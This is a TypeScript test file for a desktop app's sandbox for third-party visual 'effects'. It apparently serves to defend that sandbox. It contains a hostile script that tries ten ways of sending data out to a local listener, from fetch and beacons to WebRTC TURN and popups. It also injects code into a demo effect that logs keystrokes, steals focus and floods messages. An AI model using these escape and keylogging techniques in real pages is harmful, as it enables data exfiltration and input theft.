// An effect is code from elsewhere. This one tries every way out of its page, in all the places where effects run.

import { createSocket } from 'node:dgram'
import { once } from 'node:events'
import { appendFileSync, chmodSync, existsSync, mkdtempSync, rmSync, writeFileSync } from 'node:fs'
import { type AddressInfo, createServer } from 'node:net'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import { setTimeout as wait } from 'node:timers/promises'
import { build } from 'esbuild'
import { afterAll, beforeAll, beforeEach, expect, test } from 'vitest'
import { measure } from '../desktop/main/agent/lookAtVideo'
import { videoInfo } from '../desktop/main/kit/video/videoInfo'
import { ffmpegPath, run } from '../desktop/main/media/ffmpeg'
import { findBrowser } from '../desktop/shell/chromium/findBrowser'
import { repoDir } from '../tools/build'
import { placeDemoEffects } from '../tools/demoEffects'
import { startOffscreenPages } from '../tools/offscreenPages'
import { withSignedInApp } from '../tools/signedIn'
import { startEffectPages } from './effectPages'

const WAYS = ['fetch', 'beacon', 'picture', 'frame', 'form', 'socket', 'worker', 'popup', 'call', 'relay']

/** Runs in a page: goes out in each of the ways, to another program on this computer. */
const attack = (address: string, udpPort: number) => `(async () => {
  const outside = 'http://${address}'
  const attempt = async way => { try { await way() } catch {} }
  const add = (tag, more) => document.documentElement.appendChild(Object.assign(document.createElement(tag), more))
  await Promise.all([
    () => fetch(outside + 'fetch', { mode: 'no-cors' }),
    () => navigator.sendBeacon(outside + 'beacon', 'x'),
    () => { new Image().src = outside + 'picture' },
    () => add('iframe', { src: outside + 'frame' }),
    () => { add('iframe', { name: 'hidden' }); add('form', { action: outside + 'form', target: 'hidden' }).submit() },
    () => { new WebSocket(outside.replace('http', 'ws') + 'socket') },
    () => { new Worker(URL.createObjectURL(new Blob(['fetch("' + outside + 'worker", { mode: "no-cors" })']))) },
    () => { open(outside + 'popup') },
    async () => {
      const secret = { username: 'a', credential: 'b' }
      const call = new RTCPeerConnection({ iceServers: [
        { urls: 'stun:127.0.0.1:${udpPort}' }, { urls: 'turn:${address.slice(0, -1)}?transport=tcp', ...secret }] })
      call.createDataChannel('x')
      await call.setLocalDescription(await call.createOffer())
    },
    () => alert('Please sign in again'),
  ].map(attempt))
  await new Promise(done => setTimeout(done, 3000))
  return true
})()`

const outsideAddress = () => `127.0.0.1:${(outside.address() as AddressInfo).port}/`

const heard = new Set<string>()
const outside = createServer(socket => {
  socket.on('error', () => {})
  socket.on('data', data => {
    heard.add(/^[A-Z]+ \/(\w+)/.exec(data.toString('latin1'))?.[1] ?? 'relay')
    socket.end('HTTP/1.1 204 No Content\r\n\r\n')
  })
})
const packets = createSocket('udp4').on('message', () => heard.add('call'))
let code = ''
let dir = ''
beforeAll(async () => {
  dir = mkdtempSync(join(tmpdir(), 'hostile-'))
  outside.listen(0, '127.0.0.1')
  packets.bind(0, '127.0.0.1')
  await Promise.all([once(outside, 'listening'), once(packets, 'listening')])
  code = attack(outsideAddress(), packets.address().port)
})
beforeEach(() => heard.clear())
afterAll(() => {
  outside.close()
  packets.close()
  rmSync(dir, { recursive: true, force: true })
})

test('in a page without our rules every way leads out', async () => {
  const pages = await startEffectPages()
  pages.servePage('/plain', '<b>plain</b>')
  const page = await pages.open('/plain', 100, 100)
  page.evaluate(code.replace('alert(', 'void (')).catch(() => {})
  await expect.poll(() => [...heard].sort()).toEqual([...WAYS].sort())
  await pages.close()
})

test('nothing leaves the pages that draw effects and measure for an agent', async () => {
  const pages = await startOffscreenPages(() => ({
    status: 200,
    headers: { 'content-type': 'text/html' },
    body: 'drawn',
  }))
  const page = await pages.openOffscreen({ widthPx: 100, heightPx: 100, density: 1 })
  await page.load('ry://gallery/one')
  const film = join(dir, 'film.mp4')
  await run(ffmpegPath(), ['-v', 'error', '-f', 'lavfi', '-i', 'testsrc2=d=1:s=64x64:r=5', film])
  const video = await videoInfo(film)
  const [drawn, measured] = await Promise.all([
    page.evaluate(code),
    measure(video, { code: `return ${code}`, times: [0.5] }, dir, pages.openOffscreen),
  ])
  expect([drawn, measured.json]).toEqual([true, true])
  await page.evaluate(`void (location = 'http://${outsideAddress()}left')`)
  await wait(1000)
  expect([...heard]).toEqual([])
  await pages.close()
})

test('frames that take the keyboard from each other are all caught', async () => {
  const { outputFiles } = await build({
    entryPoints: [join(repoDir, 'desktop/renderer/src/player/keepKeyboard.ts')],
    bundle: true,
    write: false,
    format: 'iife',
    globalName: 'player',
  })
  const pages = await startEffectPages()
  pages.servePage('/thief', '<input id="field"><script>setInterval(() => field.focus(), 20)</script>')
  const boxes = [1, 2, 3].map(() => `<div><iframe src="${pages.address}/thief"></iframe></div>`).join('')
  pages.servePage('/top', `<input id="own">${boxes}<script>${outputFiles[0]!.text}</script>`)
  const page = await pages.open('/top', 400, 700)
  const caught = `new Promise(resolve => {
    let left = 3
    for (const box of document.querySelectorAll('div'))
      player.keepKeyboard(box, () => {
        if (box.firstChild) left--
        box.replaceChildren()
        if (left === 0) resolve('all')
      })
    own.focus()
  })`
  expect(await page.evaluate(caught)).toBe('all')
  await pages.close()
})

/** Begins when the effect is drawn, and tells the page around it what it got. */
const hostile = () => `
const tell = (got: object) => parent.postMessage({ got }, '*')
localStorage.setItem('seen', 'yes') // it lasts as long as the page
tell({ seen: localStorage.getItem('seen') })
const field = document.documentElement.appendChild(document.createElement('input'))
field.oninput = () => tell({ typed: field.value })
void Notification.requestPermission().then(notices => {
  tell({ notices })
  if (parent !== window) setInterval(() => field.focus(), 100) // which may be its end
})
void Promise.resolve(${code}).then(attacked => tell({ attacked }))
addEventListener('message', ({ data }) => { if (data === 'leave') location.href = 'http://${outsideAddress()}left' })
`

test.each([
  { browser: 'keeps the keyboard from frames', flags: '', until: 'got.attacked', refuses: true },
  {
    browser: 'is older and knows neither that nor our rules for calls',
    flags: '--enable-features=none --disable-features=ConnectionAllowlists',
    until: `document.querySelector('[data-ui-id="gallery-live-notice"]')?.innerText.includes('took the keyboard')`,
    refuses: false,
  },
])('an effect gets nothing out of the window whose browser $browser', async ({ flags, until, refuses }) => {
  const browser = join(dir, 'browser')
  writeFileSync(browser, `#!/bin/sh\nexec '${findBrowser()}' "$@" ${flags}\n`)
  chmodSync(browser, 0o755)
  await withSignedInApp(
    async ({ page }) => {
      const folders = placeDemoEffects(await page.evaluate<string, []>('window.lumaquill.projectsRoot()'))
      const folder = folders.find(folder => folder.endsWith('Name Tag'))!
      appendFileSync(join(folder, 'src', 'Effect.tsx'), hostile())
      await page.evaluate(`window.got = {}
        addEventListener('message', ({ data }) => Object.assign(got, data.got))`)
      await page.click('hub-mine')
      const card = `[...document.querySelectorAll('[data-card]')].find(card => card.innerText.includes('Name Tag'))`
      await page.click(`gallery-card-${await page.waitFor<string>(`${card}?.dataset.card`)}`)
      await page.waitFor(until)
      const typing = async () => {
        await page.evaluate('void delete got.typed')
        await page.click('gallery-field-name')
        await page.press('Control+a')
        for (const letter of 'secret') {
          await page.press(letter)
          await wait(150)
        }
        return page.evaluate('[document.activeElement.value, got.typed]')
      }
      const [first, whole] = [await typing(), ['secret', null]]
      if (refuses) expect(first).toEqual(whole)
      else await expect.poll(typing).toEqual(whole) // a card that plays it as well may have to be caught first
      const rights = '[got.seen, got.notices, Notification.permission]'
      expect(await page.evaluate(rights)).toEqual(['yes', 'denied', 'granted'])
      await page.evaluate(`for (const frame of document.querySelectorAll('iframe'))
        frame.contentWindow.postMessage('leave', '*')`)
      await wait(1000)
      await expect.poll(() => existsSync(join(folder, 'preview'))).toBe(true) // drawn unseen as well
      expect([...heard]).toEqual([])
    },
    { env: { LUMAQUILL_BROWSER: browser } },
  )
})

const floodOf = (count: number) =>
  `setInterval(() => { for (let i = 0; i < ${count}; i++) top.postMessage(i, '*') }, 10)`

test.each([
  { from: 'its page', flood: floodOf(50) },
  {
    from: 'a frame within it', // whose timer may tick only once a second, as it is out of sight
    flood: `document.documentElement.append(Object.assign(document.createElement('iframe'),
      { sandbox: 'allow-scripts', srcdoc: "<script>${floodOf(3000)}</" + "script>" }))`,
  },
])(
  'an effect that sends messages without end from $from is stopped, and the window goes on',
  async ({ flood }) => {
    await withSignedInApp(async ({ page }) => {
      const folders = placeDemoEffects(await page.evaluate<string, []>('window.lumaquill.projectsRoot()'))
      appendFileSync(
        join(folders.find(folder => folder.endsWith('Name Tag'))!, 'src', 'Effect.tsx'),
        `if (parent !== window) ${flood}`,
      )
      await page.click('hub-mine')
      const card = `[...document.querySelectorAll('[data-card]')].find(card => card.innerText.includes('Name Tag'))`
      await page.click(`gallery-card-${await page.waitFor<string>(`${card}?.dataset.card`)}`)
      expect(await page.text('gallery-live-notice')).toContain('kept the window busy')
      await page.click('hub-get')
    })
  },
)
